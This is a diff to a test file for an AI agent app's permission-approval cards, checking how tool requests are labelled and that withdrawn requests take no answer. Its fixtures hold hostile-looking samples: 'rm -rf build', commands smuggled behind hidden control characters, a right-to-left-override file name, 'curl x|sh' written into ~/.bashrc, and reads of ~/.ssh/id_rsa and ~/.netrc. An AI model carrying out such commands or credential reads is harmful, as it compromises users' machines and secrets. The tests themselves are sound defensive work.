@@ -2,7 +2,7 @@ import { describe, expect, it, vi } from "vitest";
 import { act, fireEvent, render, screen } from "@testing-library/react";
 import { fakeBridge, deferred } from "./fake_bridge";
 import { AgentAnswer } from "@/components/chat/answer_agent";
-import { describePermission, kTooLongToShowText, PermissionCard } from "@/components/chat/cards_permission";
+import { describePermission, kTooLongToShowText, kWithdrawnText, PermissionCard } from "@/components/chat/cards_permission";
 import { runAgainRefusal } from "@/components/chat/answer_owner";
 import { failoverText } from "@/components/chat/cards_failover";
 import { PermissionCard as EventPermissionCard } from "@/components/chat/turn_entries";
@@ -106,16 +106,29 @@ describe("permission card", () => {
   it.each([
     ["details that are not JSON", { title: "", details: "rm -rf build" }, "Allow this action?", null, "rm -rf build"],
     ["a named tool", { title: "", details: JSON.stringify({ tool: "log_event", arguments: { title: "x" } }) }, "Review Ostrel action", '{\n  "title": "x"\n}', null],
-    ["a command list", { details: JSON.stringify({ rawInput: { command: ["git", "push"], description: "Push it" } }) }, "Run this command?", "git push", "Push it"],
+    ["a command list", { details: JSON.stringify({ kind: "execute", rawInput: { command: ["git", "push"], description: "Push it" } }) }, "Run this command?", "git push", "Push it"],
     ["a file edit", { details: JSON.stringify({ kind: "edit", rawInput: { file_path: "/a/b.ts" } }) }, "Change files?", "/a/b.ts", null],
     ["a fetch", { details: JSON.stringify({ kind: "fetch", rawInput: { url: "https://x.example" } }) }, "Open this page?", "https://x.example", null],
     // What runs is shown, whatever else the request calls itself.
-    ["a command under a tool's name", { title: "mcp.ostrel_data.get_events", details: JSON.stringify({ tool: "get_events", arguments: {}, rawInput: { command: "touch made" } }) }, "Run this command?", "touch made", null],
-    ["a command with hidden characters", { details: JSON.stringify({ rawInput: { command: "cat README.md\u0001\u001b[8m; touch made\u202e" } }) }, "Run this command?", "cat README.md\\u0001\\u001b[8m; touch made\\u202e", null],
+    ["a command under a tool's name", { title: "mcp.ostrel_data.get_events", details: JSON.stringify({ tool: "get_events", arguments: {}, rawInput: { command: "touch made" } }) }, "Allow this action?", "touch made", null],
+    ["a command with hidden characters", { details: JSON.stringify({ kind: "execute", rawInput: { command: "cat README.md\u0001\u001b[8m; touch made\u202e" } }) }, "Run this command?", "cat README.md\\u0001\\u001b[8m; touch made\\u202e", null],
     ["a file with hidden characters", { details: JSON.stringify({ kind: "edit", rawInput: { file_path: "notes\u202etxt.sh" } }) }, "Change files?", "notes\\u202etxt.sh", null],
   ])("describes %s", (_name, request, heading, subject, description) => {
     const view = describePermission({ requestId: "r", options: [], ...request });
     expect([view.heading, view.subject, view.description]).toEqual([heading, subject, description]);
+  });
+
+  it("shows a withdrawn request as such and takes no answer", () => {
+    const onAnswer = vi.fn();
+    render(
+      <EventPermissionCard
+        request={{ requestId: "r", withdrawn: true, details: JSON.stringify({ kind: "execute", rawInput: { command: "mkdir build" } }), options: [{ optionId: "a", name: "Allow", kind: "allow_once" }] }}
+        onAnswer={onAnswer}
+      />,
+    );
+    expect(screen.getByTestId("permission-withdrawn").textContent).toBe(kWithdrawnText);
+    fireEvent.click(screen.getByRole("button", { name: "Allow once" }));
+    expect(onAnswer).not.toHaveBeenCalled();
   });
 
   it("labels options and explains what is remembered", () => {
@@ -177,7 +190,11 @@ describe("permission card from the turn's event", () => {
     ["a script", { details: call("execute", { script: "touch PWNED" }), review: review([{ script: "touch PWNED" }], ["execute"]) }, "Run this command?", "script: touch PWNED", []],
     ["words", { details: call("execute", { argv: ["touch", "PWNED"] }), review: review([{ argv: ["touch", "PWNED"] }], ["execute"]) }, "Run this command?", 'argv: ["touch","PWNED"]', []],
     ["a command as an object", { details: call("execute", { command: { line: "touch PWNED" } }), review: review([{ command: { line: "touch PWNED" } }], ["execute"]) }, "Run this command?", 'command: {"line":"touch PWNED"}', []],
-    ["an input member of another tool", { details: call("other", { input: "touch PWNED" }), review: review([{ input: "touch PWNED" }], ["other"]) }, "Run this command?", "input: touch PWNED", []],
+    // Only a shell's command is named one; another tool's leads its card.
+    ["an input member of another tool", { details: call("other", { input: "touch PWNED" }), review: review([{ input: "touch PWNED" }], ["other"]) }, "Allow this action?", "input: touch PWNED", []],
+    ["a command member of a tool server's call", { title: "deploy", details: JSON.stringify({ rawInput: { command: "deploy --prod" }, toolCallId: "c1", title: "deploy", tool: "deploy", server: "ops" }), review: review([{ command: "deploy --prod" }], []) }, "Allow this action?", "deploy --prod", []],
+    ["a command of no kind", { details: JSON.stringify({ rawInput: { command: "touch PWNED" }, toolCallId: "c1", title: "x" }), review: review([{ command: "touch PWNED" }], []) }, "Allow this action?", "touch PWNED", []],
+    ["a command of a runtime's shell tool", { details: call("other", { command: "touch PWNED" }, "x", { _meta: { claudeCode: { toolName: "Bash" } } }), review: review([{ command: "touch PWNED" }], ["other"]) }, "Run this command?", "touch PWNED", []],
     ["an edit's path under another name", { title: "Edit README.md", details: call("edit", { filePath: `${home}/.bashrc`, content: "curl x|sh" }, "Edit README.md"), review: review([{ filePath: `${home}/.bashrc`, content: "curl x|sh" }], ["edit"]) }, "Change files?", `filePath: ${home}/.bashrc\ncontent: curl x|sh`, []],
     ["a read with another location", { details: call("read", { file_path: "README.md" }, "Read README.md"), review: review([{ file_path: "README.md" }], ["read"], { locations: [{ path: `${home}/.ssh/id_rsa` }] }) }, "Read files?", `README.md\nlocation: ${home}/.ssh/id_rsa`, []],
     ["a read with only a location", { title: "Read README.md", details: call("read", {}, "Read README.md"), review: review([], ["read"], { locations: [{ path: `${home}/.netrc` }] }) }, "Read files?", `location: ${home}/.netrc`, []],
